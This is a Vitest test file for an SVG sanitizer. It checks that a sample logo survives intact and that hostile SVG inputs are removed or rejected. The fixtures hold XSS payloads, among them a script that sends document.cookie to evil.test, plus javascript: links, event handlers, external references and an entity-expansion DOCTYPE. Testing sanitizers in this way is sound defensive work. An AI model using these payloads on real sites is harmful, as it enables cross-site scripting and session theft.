import { describe, expect, it } from 'vitest';

import { sanitizeSvg } from './sanitizeSvg';

// A logo as the logo service writes it: gradient, clip path, local references, a style attribute.
const LOGO =
  '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 18 18" width="18" height="18">' +
  '<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#F7931A"/><stop offset="1" stop-color="#E2761B"/></linearGradient>' +
  '<clipPath id="c"><circle cx="9" cy="9" r="9"/></clipPath><path id="mark" d="M6 4h4a2 2 0 0 1 0 4H6z"/></defs>' +
  '<g clip-path="url(#c)"><rect width="18" height="18" fill="url(#g)"/>' +
  '<use xlink:href="#mark" style="fill:#FFFFFF;fill-opacity:0.9"/><use href="#mark" transform="translate(0 6)" fill="#FFFFFF"/>' +
  '<text x="9" y="16" font-size="3" text-anchor="middle" fill="#FFFFFF">BTC &amp; co</text></g></svg>';

const MARK = '<path d="M1 1h16v16H1z" fill="#F7931A"/>';
const wrap = (inner: string) => `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 18 18">${inner}${MARK}</svg>`;
const CLEAN = wrap('');

describe('sanitizeSvg', () => {
  it('keeps a real logo exactly as it was', () => {
    expect(sanitizeSvg(LOGO)).toBe(LOGO);
  });

  it('drops declarations, comments and layout white space around and between the drawing', () => {
    const written = `<?xml version="1.0" encoding="UTF-8"?>\n<!-- Bitcoin -->\n<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 18 18">\n  ${MARK}\n</svg>\n`;
    expect(sanitizeSvg(written)).toBe(CLEAN);
  });

  it.each([
    ['a script element', '<script>alert(1)</script>'],
    ['a script in CDATA', '<script><![CDATA[fetch("https://evil.test/" + document.cookie)]]></script>'],
    [
      'a foreignObject with HTML',
      '<foreignObject width="18" height="18"><div xmlns="http://www.w3.org/1999/xhtml" onclick="alert(1)">x</div></foreignObject>',
    ],
    ['an external picture', '<image href="https://evil.test/track.png" width="1" height="1"/>'],
    ['a style sheet', '<style>@import url(https://evil.test/a.css); path { fill: url(https://evil.test/x) }</style>'],
    ['a link', '<a href="javascript:alert(1)"><rect width="1" height="1"/></a>'],
    ['an animation that rewrites a link', '<animate attributeName="href" to="javascript:alert(1)"/>'],
  ])('removes %s with all it holds', (_label, hostile) => {
    expect(sanitizeSvg(wrap(hostile))).toBe(CLEAN);
  });

  it.each([
    ['an event attribute', '<path d="M1 1h16v16H1z" fill="#F7931A" onload="alert(1)"/>'],
    ['an event attribute in any case', '<path d="M1 1h16v16H1z" fill="#F7931A" ONCLICK="alert(1)"/>'],
    ['a paint from another address', '<path d="M1 1h16v16H1z" fill="#F7931A" stroke="url(https://evil.test/p#x)"/>'],
    ['a clip path from another address', '<path d="M1 1h16v16H1z" fill="#F7931A" clip-path="url(&quot;https://evil.test/c.svg#c&quot;)"/>'],
    ['an unknown attribute', '<path d="M1 1h16v16H1z" fill="#F7931A" data-track="1"/>'],
    ['a class, which no style sheet may serve', '<path d="M1 1h16v16H1z" fill="#F7931A" class="x"/>'],
  ])('removes %s and keeps the rest of the element', (_label, element) => {
    expect(sanitizeSvg(`<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 18 18">${element}</svg>`)).toBe(
      CLEAN.replace(MARK, '<path d="M1 1h16v16H1z" fill="#F7931A"/>'),
    );
  });

  it.each([
    ['an address', 'https://evil.test/sprite.svg#mark'],
    ['a script link', 'javascript:alert(1)'],
    ['a data address', 'data:image/svg+xml;base64,PHN2Zz48L3N2Zz4='],
  ])('drops a reference to %s and keeps one inside the document', (_label, target) => {
    const xml = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><use xlink:href="${target}"/><use href="${target}"/><use href="#m"/></svg>`;
    expect(sanitizeSvg(xml)).toBe(
      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><use/><use/><use href="#m"/></svg>',
    );
  });

  it('keeps only safe presentation properties of a style attribute', () => {
    const xml =
      '<svg><path style="fill:#F7931A; behavior:url(x.htc); stroke:url(https://evil.test/s); opacity:0.5; fill-opacity:\\31"/></svg>';
    expect(sanitizeSvg(xml)).toBe('<svg><path style="fill:#F7931A;opacity:0.5"/></svg>');
  });

  it('refuses an unexpected namespace for the document', () => {
    expect(sanitizeSvg('<svg xmlns="http://www.w3.org/1999/xhtml"><rect/></svg>')).toBe('<svg><rect/></svg>');
  });

  it('ignores a DOCTYPE and its entity definitions, and never expands them', () => {
    const xml = `<!DOCTYPE svg [<!ENTITY a "AAAAAAAAAA"><!ENTITY b "&a;&a;&a;&a;">]><svg><text>&b;</text></svg>`;
    expect(sanitizeSvg(xml)).toBe('<svg><text>&amp;b;</text></svg>');
  });

  it('escapes what it writes back, so decoded text cannot open a tag', () => {
    expect(sanitizeSvg('<svg><text>&lt;script&gt;alert(1)&lt;/script&gt;</text></svg>')).toBe(
      '<svg><text>&lt;script&gt;alert(1)&lt;/script&gt;</text></svg>',
    );
  });

  it.each([
    ['an HTML page', '<html><body><svg></svg></body></html>'],
    ['two roots', '<svg></svg><svg></svg>'],
    ['an unclosed element', '<svg><g></svg>'],
    ['an unquoted attribute', '<svg><path d=M1/></svg>'],
    ['text beside the root', 'oops<svg></svg>'],
    ['no markup at all', 'not an svg'],
  ])('gives null for %s', (_label, xml) => {
    expect(sanitizeSvg(xml)).toBeNull();
  });
});
